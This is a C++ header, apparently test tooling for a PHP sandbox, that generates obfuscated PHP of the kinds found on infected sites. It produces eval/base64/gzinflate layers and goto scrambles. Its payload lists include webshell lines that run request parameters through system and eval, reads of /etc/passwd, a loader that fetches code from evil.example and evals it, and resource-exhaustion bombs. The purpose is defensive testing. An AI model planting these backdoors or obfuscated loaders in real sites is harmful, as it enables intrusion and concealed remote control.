/*
 * Turns short PHP snippets into test input for a PHP sandbox: payloads gain decoding layers or
 * goto scrambles, and other builders emit deep nesting or very long literals. The small encoders
 * near the top are the inverses of PHP functions such as base64_decode and gzinflate, so the
 * generated text decodes back to the snippet it was given. add_layer takes and returns statements
 * without an open tag, which lets its result go back in for another layer. Random choices all draw
 * from the caller's Rng, so its state and the order of calls decide the output. Nothing here runs
 * PHP; the builders only return strings.
 */
#pragma once
// Obfuscated PHP of the shapes found on infected sites, built from a plain
// payload: eval layers of base64, gzinflate, gzuncompress, str_rot13 and
// strrev, variable and table-built function names, create_function,
// preg_replace with /e, assert, hex escapes, goto scrambles; and hostile
// shapes that only test the sandbox's limits (long literals, deep nesting,
// endless loops, recursion, memory bombs).

#include <zlib.h>

#include <algorithm>
#include <cstdint>
#include <random>
#include <string>
#include <string_view>
#include <vector>

#include "utils/base64.hpp"
#include "utils/deflate.hpp"

namespace obfuscation {

using Rng = std::mt19937_64;

// Both ends of the distribution are inclusive, so the result lies in 0 to n - 1. n must be at
// least 1: with 0 the unsigned n - 1 wraps to the largest size_t and the result would be useless
// as an index.
inline std::size_t pick(Rng& rng, std::size_t n) { return std::uniform_int_distribution<std::size_t>(0, n - 1)(rng); }

inline std::string b64(std::string_view s) { return kestrion::utils::base64::encode(s); }
// Gives the headerless stream that PHP's gzinflate reads. The zlib function below adds the header
// and checksum that gzuncompress expects, so the two cannot be swapped in add_layer.
inline std::string deflate(std::string_view s) { return kestrion::utils::deflate::deflate_raw(s); }

inline std::string zlib(std::string_view s) {
    // compressBound gives the worst-case size, so even input that does not shrink fits. compress2
    // reads n as the room available and overwrites it with the bytes written, which is why the
    // string is cut to n afterwards.
    uLongf n = compressBound(s.size());
    std::string out(n, '\0');
    compress2(reinterpret_cast<Bytef*>(out.data()), &n, reinterpret_cast<const Bytef*>(s.data()), s.size(), 9);
    out.resize(n);
    return out;
}

// Only ASCII letters move; digits, punctuation and bytes above 127 stay as they are. Twice 13 is a
// full turn of 26, so a second pass restores the input: 'n' gives (13 + 13) % 26 = 0, 'a', and 'a'
// gives 'n' again. That makes it usable on binary data too.
inline std::string rot13(std::string s) {
    for (char& c : s) {
        if (c >= 'a' && c <= 'z') c = static_cast<char>('a' + (c - 'a' + 13) % 26);
        else if (c >= 'A' && c <= 'Z') c = static_cast<char>('A' + (c - 'A' + 13) % 26);
    }
    return s;
}

// Works on bytes, as PHP's strrev does, so multi-byte characters are torn apart here and put
// together again there.
inline std::string reversed(std::string s) {
    std::reverse(s.begin(), s.end());
    return s;
}

// A single-quoted PHP literal holding exactly these bytes.
inline std::string sq(std::string_view s) {
    std::string out = "'";
    for (char c : s) {
        // Backslash and single quote are the only characters PHP treats specially between single
        // quotes, so newlines, dollar signs and binary bytes can go in unchanged. The text it's
        // becomes 'it\'s'. Without the escaped backslash, input ending in one would swallow the
        // closing quote.
        if (c == '\'' || c == '\\') out += '\\';
        out += c;
    }
    return out + "'";
}

// A double-quoted literal of hex escapes.
inline std::string hex_escaped(std::string_view s) {
    static const char* digits = "0123456789abcdef";
    std::string out = "\"";
    // The bytes are read as unsigned so that c >> 4 stays within 0 to 15; a negative char would
    // index before the digit table. 'A' is 65, which splits into 4 and 1 and comes out as \x41,
    // four characters for one byte.
    for (unsigned char c : s) {
        out += "\\x";
        out += digits[c >> 4];
        out += digits[c & 15];
    }
    return out + "\"";
}

// A literal cut into pieces joined with ".".
inline std::string concatenated(Rng& rng, std::string_view s) {
    std::string out;
    std::size_t at = 0;
    while (at < s.size()) {
        // Pieces are 1 to 12 bytes long. substr clamps the last one, and at may then step past the
        // end, which simply ends the loop. Each piece is quoted after the cut, so an escape pair
        // is never split between two literals.
        std::size_t n = 1 + pick(rng, 12);
        if (!out.empty()) out += '.';
        out += sq(s.substr(at, n));
        at += n;
    }
    // Empty input still has to yield a valid PHP expression, hence the empty literal.
    return out.empty() ? "''" : out;
}

// Spells a string as a chain of chr calls, so "gz" becomes chr(103).chr(122). Empty input gives no
// expression at all, so callers must pass at least one byte.
inline std::string chr_built(std::string_view s) {
    std::string out;
    for (unsigned char c : s) {
        if (!out.empty()) out += '.';
        out += "chr(" + std::to_string(c) + ")";
    }
    return out;
}

inline std::string var_name(Rng& rng) {
    // Each entry starts with a letter or underscore, and the number is added at the end, so the
    // result is a valid PHP variable name.
    static const char* names[] = {"_x_", "O00O0O", "lI1lI", "___", "a", "GLOBALS_k", "_0x4f2a", "z"};
    return std::string("$") + names[pick(rng, std::size(names))] + std::to_string(pick(rng, 1000));
}

// Hides `code` (PHP statements without an open tag) behind one more layer.
inline std::string add_layer(Rng& rng, const std::string& code) {
    // The C++ encoders nest in the reverse order of the PHP decoders: what is applied last here is
    // undone first there. Eighteen values are drawn, 0 to 17, so default stands for 17 alone. A
    // case added before it needs the bound raised as well, or it shifts nothing and is never
    // picked.
    switch (pick(rng, 18)) {
        case 0: return "eval(base64_decode(" + sq(b64(code)) + "));";
        case 1: return "eval(gzinflate(base64_decode(" + sq(b64(deflate(code))) + ")));";
        case 2: return "eval(gzuncompress(base64_decode(" + sq(b64(zlib(code))) + ")));";
        case 3: return "eval(str_rot13(" + sq(rot13(code)) + "));";
        case 4: return "eval(strrev(" + sq(reversed(code)) + "));";
        // rot13 runs over the compressed bytes, not over text. It changes only bytes that happen
        // to be letters and is its own inverse, so the stream is whole again before gzinflate sees
        // it.
        case 5: return "eval(gzinflate(str_rot13(base64_decode(" + sq(b64(rot13(deflate(code)))) + "))));";
        // The reversal comes after encoding, so any padding lands at the front: "a" encodes to
        // YQ== and is stored as ==QY.
        case 6: return "eval(base64_decode(strrev(" + sq(reversed(b64(code))) + ")));";
        case 7: {
            std::string v = var_name(rng);
            return v + " = " + concatenated(rng, "base64_decode") + "; eval(" + v + "(" + sq(b64(code)) + "));";
        }
        case 8: {
            std::string f = var_name(rng), g = var_name(rng);
            return f + " = " + chr_built("gzinflate") + "; " + g + " = " + chr_built("base64_decode") + "; eval(" + f +
                   "(" + g + "(" + sq(b64(deflate(code))) + ")));";
        }
        case 9: {
            std::string f = var_name(rng);
            return f + " = create_function('', base64_decode(" + sq(b64(code)) + ")); " + f + "();";
        }
        // The encoded code sits inside double quotes within a single-quoted literal without sq.
        // That works because the base64 alphabet has no quote, backslash or dollar sign.
        case 10: return "preg_replace('/.*/e', 'eval(base64_decode(\"" + b64(code) + "\"))', '.');";
        case 11: return "@assert(base64_decode(" + sq(b64(code)) + "));";
        case 12:
            // Hex escapes take four characters per byte, so 199,999 bytes already give 799,998
            // with the quotes. From 200,000 on the code is quoted plainly, which keeps stacked
            // layers from multiplying the size by four each time.
            if (code.size() < 200'000) return "eval(" + hex_escaped(code) + ");";
            return "eval(" + sq(code) + ");";
        case 13: {
            std::string t = var_name(rng);
            return t + " = array(" + sq("gzinflate") + ", " + sq("base64_decode") + "); eval(" + t + "[0](" + t +
                   "[1](" + sq(b64(deflate(code))) + ")));";
        }
        case 14:
            return "$GLOBALS['k" + std::to_string(pick(rng, 99)) + "'] = 'str_rot13'; eval(call_user_func('str_rot13', " +
                   sq(rot13(code)) + "));";
        // The evaluated text first leaves PHP mode with ?> and then opens its own tag, so the
        // decoded part is a whole PHP file rather than bare statements.
        case 15: return "eval('?>' . base64_decode(" + sq(b64("<?php " + code + " ?>")) + "));";
        case 16: {
            // Junk spread through the encoded text and taken out again.
            std::string enc = b64(code), junk;
            for (char c : enc) {
                junk += c;
                // '#' is not in the base64 alphabet, so str_replace removes exactly the junk and
                // no data. With a chance of one in seven per character, the text grows by about a
                // seventh.
                if (pick(rng, 7) == 0) junk += '#';
            }
            return "eval(base64_decode(str_replace('#', '', " + sq(junk) + ")));";
        }
        // The variable names are fixed, so a nested layer may assign them again. PHP evaluates
        // $d($c) before eval runs the decoded code, so the outer layer has finished reading them
        // by then.
        default: return "$c = " + sq(b64(code)) + "; $d = 'bas' . 'e64_dec' . 'ode'; eval($d($c));";
    }
}

// Statements put out of order and chained with goto; `in_function` wraps them
// in a function that is called.
inline std::string goto_scrambled(Rng& rng, const std::vector<std::string>& statements, bool in_function) {
    std::size_t n = statements.size();
    std::vector<std::size_t> order(n);
    for (std::size_t i = 0; i < n; ++i) order[i] = i;
    // The shuffle changes only where statements stand in the text, not the order they run in:
    // control enters at label 0 and every statement jumps to its successor. With three statements
    // laid out as 2, 0, 1, the jumps still go L0x0, L1x7, L2x1, Lend.
    std::shuffle(order.begin(), order.end(), rng);
    // The index before the x already makes each label unique; the number after it is decoration. A
    // digit always follows the L, so none can equal Lend.
    auto label = [&](std::size_t i) { return "L" + std::to_string(i) + "x" + std::to_string(i * 7 % 13); };
    std::string body = n ? "goto " + label(0) + ";\n" : "";
    for (std::size_t i : order) {
        body += label(i) + ": " + statements[i] + "\n";
        // The last statement jumps to Lend explicitly, because after the shuffle another statement
        // may follow it in the text and would run a second time.
        body += i + 1 < n ? "goto " + label(i + 1) + ";\n" : "goto Lend;\n";
    }
    // With no statements this label is the whole body, which is still valid PHP.
    body += "Lend: ;\n";
    if (!in_function) return body;
    std::string f = "f" + std::to_string(pick(rng, 10000));
    return "function " + f + "() {\n" + body + "}\n" + f + "();\n";
}

// Payloads of the backdoors and loaders that obfuscation hides, some of them
// reaching for the host.
inline const std::vector<std::string>& payloads() {
    // Built on the first call and kept until the program ends, so the returned reference stays
    // valid. Entries are complete statements without an open tag, the form add_layer takes. The
    // environment name in them has to match isolated::CANARY_NAME, since the child process looks
    // for that variable's value in each call's result.
    static const std::vector<std::string> p = {
        "if (isset($_REQUEST['c'])) { @system($_REQUEST['c']); }",
        "@eval($_POST['x']);",
        "$f = $_GET['f']; $f($_GET['a']);",
        "echo shell_exec($_COOKIE['q']); passthru('id'); exec('touch /tmp/malvorn_fuzz_made', $o);",
        "if (!empty($_FILES['f'])) { move_uploaded_file($_FILES['f']['tmp_name'], $_FILES['f']['name']); }",
        "file_put_contents('/tmp/malvorn_fuzz_made', $_POST['d']); $h = fopen('/tmp/malvorn_fuzz_made', 'w');"
        " fwrite($h, 'x'); fclose($h); unlink(__FILE__); mkdir('/tmp/malvorn_fuzz_dir'); rename(__FILE__, '/tmp/x');",
        "echo file_get_contents('/etc/passwd'), getenv('MALVORN_FUZZ_CANARY'), $_ENV['MALVORN_FUZZ_CANARY'] ?? '',"
        " $_SERVER['MALVORN_FUZZ_CANARY'] ?? ''; putenv('MALVORN_FUZZ_CANARY=changed'); print_r(getenv());",
        "$s = fsockopen('127.0.0.1', 9); $t = stream_socket_client('tcp://127.0.0.1:9'); mail('a@example.com', 's', 'b');"
        " echo file_get_contents('http://127.0.0.1:9/'); $c = curl_init('http://127.0.0.1:9/'); curl_exec($c);",
        "$p = popen('id', 'r'); proc_open('id', [], $pipes); echo `id`; pcntl_exec('/bin/sh'); $x = 'sys' . 'tem'; $x('id');",
        "include '/etc/hostname'; require_once '/etc/hostname'; readfile('/etc/hostname'); echo implode(file('/etc/hostname'));"
        " echo scandir('/') ? 'y' : 'n', is_dir('/etc') ? 'y' : 'n', file_exists('/etc/passwd') ? 'y' : 'n';",
        "echo time(), microtime(true), rand(), mt_rand(), random_int(1, 9), uniqid(), date('Y'), php_uname(), getmypid();",
        "$u = 'http://evil.example/'; $d = @file_get_contents($u . $_SERVER['HTTP_HOST']); if ($d) { eval($d); }",
        "echo '<script src=\"http://evil.example/x.js\"></script>';",
        "header('Location: http://evil.example/'); setcookie('a', 'b'); ini_set('display_errors', 0); set_time_limit(0);",
        "echo 'hello';",
    };
    return p;
}

// Each of these only tests a limit of the sandbox: it must stop in time and
// in bounded memory, whatever layer hides it.
inline const std::vector<std::string>& hostile_payloads() {
    // Entries strain different limits, so one guard does not cover them all. Doubling a one-byte
    // string reaches 2^30 bytes in 30 rounds, while g(40) never goes deeper than 41 calls yet
    // makes 2^41 - 1 of them, which a depth limit alone would not stop.
    static const std::vector<std::string> p = {
        // endless and huge loops
        "for (;;) {}", "while (1) { $i++; }", "do { } while (true);", "a: goto a;",
        "for ($i = 0; $i < 1000000000; $i++) { $s .= 'x'; }",
        "$s = 'x'; while (true) { $s .= $s; }",
        "$a = []; while (true) { $a[] = $a; }",
        "$a = []; while (true) { $a[] = 1; }",
        "$i = 0; while (true) { $a[] = str_repeat('x', 1000000) . $i++; }",
        "$i = 0; while (true) { ${'v' . $i++} = str_repeat('y', 1000000) . $i; }",
        "$i = 0; while (true) { $a[$i] = str_repeat(chr($i % 256), 5000000); $b[$i] = strrev($a[$i]); $i++; }",
        "$s = str_repeat('ab', 5000000); while (true) { $t[] = str_rot13($s); $u[] = base64_encode($s); }",
        "$s = str_repeat('x', 10000000); while (true) { $o[] = $s . 'y'; }",
        "while (true) { $o[] = array_fill(0, 100000, 'x'); }",
        "$a = range(1, 100000); while (true) { $b[] = array_merge($a, $a); }",
        "foreach (range(0, 100000000) as $x) { }",
        "while (true) { ob_start(); echo str_repeat('z', 100000); }",
        "while (true) { echo str_repeat('z', 1000000); }",
        "while (true) { $f = create_function('', 'return 1;'); }",
        "while (true) { eval('$q = 1;'); }",
        "while (true) { preg_replace('/(a+)+$/', 'b', str_repeat('a', 5000) . 'c'); }",
        "$i = 0; while (true) { preg_match('/x' . $i++ . '(y|z)+/', 'xy'); }",
        "while (true) { $x = unserialize(serialize(range(1, 10000))); }",
        "while (true) { $c = function () { return 1; }; $d[] = $c; }",
        // recursion
        "function f($n) { return f($n + 1); } f(0);",
        "function a() { b(); } function b() { a(); } a();",
        "$c = 'eval($c);'; eval($c);",
        "$f = function () use (&$f) { return $f(); }; $f();",
        "class R { function __toString() { return (string) $this; } } echo new R;",
        "class G { function __get($n) { return $this->$n; } } $g = new G; echo $g->x;",
        "function m($x) { return array_map('m', [$x]); } m(1);",
        "function u() { usort($GLOBALS['z'], function ($a, $b) { u(); return 0; }); } $z = [2, 1]; u();",
        "$a = [1]; $a[] = &$a; print_r($a); var_dump($a); echo serialize($a), json_encode($a), var_export($a, true);",
        "$o = new stdClass; $o->o = $o; print_r($o); var_dump($o); echo serialize($o), json_encode($o);",
        "function g($n) { return $n ? g($n - 1) . g($n - 1) : 'x'; } echo g(40);",
        // one call asking for too much
        "echo str_repeat('x', PHP_INT_MAX); echo str_repeat(str_repeat('y', 1000000), 1000000);",
        "$a = array_fill(0, 1000000000, 1); $b = range(0, 1000000000); $c = array_pad([], 1000000000, 0);",
        "echo str_pad('', 1000000000, 'x'), sprintf('%01000000000d', 1), number_format(1e300, 1000000);",
        "echo wordwrap(str_repeat('a ', 5000000), 1, \"\\n\", true), chunk_split(str_repeat('b', 10000000), 1);",
        "echo implode(',', range(1, 100000)), strlen(str_repeat(implode(range(1, 100000)), 100));",
        "$x = unserialize(str_repeat('a:1:{i:0;', 200000) . 'i:1;' . str_repeat('}', 200000));",
        "$x = json_decode(str_repeat('[', 200000) . str_repeat(']', 200000));",
        "echo gzinflate(gzdeflate(str_repeat('0', 100000000))); echo strlen(gzuncompress(gzcompress(str_repeat('1', 50000000))));",
        "$s = str_repeat('A', 10000000); echo strlen(base64_decode($s)), strlen(base64_encode($s)), strlen(bin2hex($s));",
        "echo strlen(str_replace('a', str_repeat('b', 1000), str_repeat('a', 100000)));",
        "echo preg_replace('/./', str_repeat('q', 1000), str_repeat('z', 100000));",
        "echo strtr(str_repeat('a', 100000), ['a' => str_repeat('b', 10000)]);",
        "echo explode(',', str_repeat(',', 10000000))[0], count(str_split(str_repeat('s', 10000000)));",
        "$x = []; for ($i = 0; $i < 200000; $i++) { $x['k' . $i] = $i; } echo count($x);",
        "echo hash('sha256', str_repeat('h', 10000000)), md5(str_repeat('m', 10000000)), crc32(str_repeat('c', 10000000));",
        // code of the string limit's size
        "eval(str_repeat('$a = 1 + 2;', 900000));",
        "eval(str_repeat('(', 1000000) . '1' . str_repeat(')', 1000000) . ';');",
        "eval(str_repeat('{', 3000000) . str_repeat('}', 3000000));",
        "$c = str_repeat('$b[] = \"xxxxxxxxxxxxxxxxxxxx\";', 400000); while (true) { eval($c); }",
        "while (true) { $f = create_function('', str_repeat('$a = 1;', 100000)); }",
        "$i = 0; while (true) { eval('function f' . $i++ . '() { ' . str_repeat('$a = 1;', 10000) . ' }'); }",
        "eval(str_repeat('eval(', 100000));",
        "$a = 'if (0) {' . str_repeat('$x = 1 + 2;', 800000) . '} eval($a);'; eval($a);",
        "$i = 0; while (true) { eval('$c[] = function () { ' . str_repeat('$a = 1;', 10000) . ' };'); }",
    };
    return p;
}

// Builds `depth` levels of one nesting shape around a small core.
inline std::string nested(std::size_t shape, std::size_t depth) {
    auto rep = [](std::string_view s, std::size_t n) {
        std::string out;
        // Reserving the full length first avoids repeated copying, which matters at large depths.
        out.reserve(s.size() * n);
        for (std::size_t i = 0; i < n; ++i) out += s;
        return out;
    };
    // The modulo accepts any shape number, so callers can pass a running counter or a raw random
    // value; 16 gives the same shape as 0.
    switch (shape % 16) {
        case 0: return "$x = " + rep("(", depth) + "1" + rep(")", depth) + ";";
        case 1: return "$x = " + rep("[", depth) + "1" + rep("]", depth) + ";";
        case 2: return "$x = " + rep("array(", depth) + "1" + rep(")", depth) + ";";
        case 3: return rep("{", depth) + "echo 1;" + rep("}", depth);
        case 4: return rep("if (1) {", depth) + "echo 1;" + rep("}", depth);
        case 5: return "$x = " + rep("strrev(", depth) + "'a'" + rep(")", depth) + ";";
        case 6: return "$x = " + rep("-", depth) + "1;";
        case 7: return "$x = " + rep("!", depth) + "1;";
        // The nesting is in the middle operand: depth 2 gives 1 ? 1 ? 1 : 0 : 0, which groups in
        // only one way and needs no parentheses.
        case 8: return "$x = " + rep("1 ? ", depth) + "1" + rep(" : 0", depth) + ";";
        // No brackets nest here, yet the operator groups to the left, so n dots make a syntax tree
        // n levels deep. Code that walks the tree recursively meets the same depth as with
        // parentheses. The chains in cases 11, 12 and 14 grow the same way.
        case 9: return "$x = 'a'" + rep(" . 'a'", depth) + ";";
        case 10: return "$x = " + rep("$", depth) + "a;";
        case 11: return "$x = $a" + rep("->b", depth) + ";";
        case 12: return "$x = $a" + rep("[0]", depth) + ";";
        case 13: return "$x = " + rep("function () { return ", depth) + "1" + rep("; }", depth) + ";";
        case 14: return "$x = 1" + rep(" + 1", depth) + ";";
        default: return rep("@", depth) + "f();";
    }
}

// A literal of `size` bytes in one of the ways files carry long data.
inline std::string long_literal(Rng& rng, std::size_t shape, std::size_t size) {
    // Both buffers are filled whatever the shape, so the generator ends in the same state for each
    // shape and later draws do not depend on which one was chosen.
    std::string bytes(size, '\0');
    for (char& c : bytes) c = static_cast<char>(rng());
    std::string printable(size, 'a');
    // 32 plus 0 to 94 covers the printable ASCII range from space to tilde. Quotes, backslashes
    // and dollar signs can occur, but no newline.
    for (char& c : printable) c = static_cast<char>(' ' + pick(rng, 95));
    switch (shape % 12) {
        case 0: return "$x = " + sq(printable) + ";";
        // Encoding makes the text about a third longer, so there is enough to cut back to size: 10
        // bytes encode to 16 characters, of which 10 are kept. The cut may fall inside a group of
        // four.
        case 1: return "$x = " + sq(b64(bytes).substr(0, size)) + "; eval(base64_decode($x));";
        case 2: return "eval(gzinflate(base64_decode(" + sq(b64(bytes).substr(0, size)) + ")));";
        case 3: return "$x = <<<EOT\n" + printable + "\nEOT;\n";
        case 4: return "$x = <<<'EOT'\n" + printable + "\nEOT;\n";
        case 5: return "/*" + printable + "*/";
        case 6: return "?>" + printable + "<?php ";
        // PHP turns an integer literal too large for its integer type into a float, and a few
        // hundred nines already exceed the float range.
        case 7: return "$x = " + std::string(size, '9') + ";";
        case 8: return "$" + std::string(size, 'v') + " = 1;";
        // Backslashes pair up, so parity decides the outcome: 4 of them make two literal
        // backslashes and the string closes, while with 5 the last one escapes the quote and the
        // string stays open.
        case 9: return "$x = \"" + std::string(size, '\\') + "\";";
        case 10: return "$x = '" + printable;  // never closed
        // Integer division makes this about two thirds of size: 10 gives three q and three dollar
        // signs. A dollar sign followed by another is plain text in PHP, but the last one meets
        // the brace and starts an interpolation.
        default: return "$x = \"" + std::string(size / 3, 'q') + std::string(size / 3, '$') + "{$a}\";";
    }
}

}  // namespace obfuscation
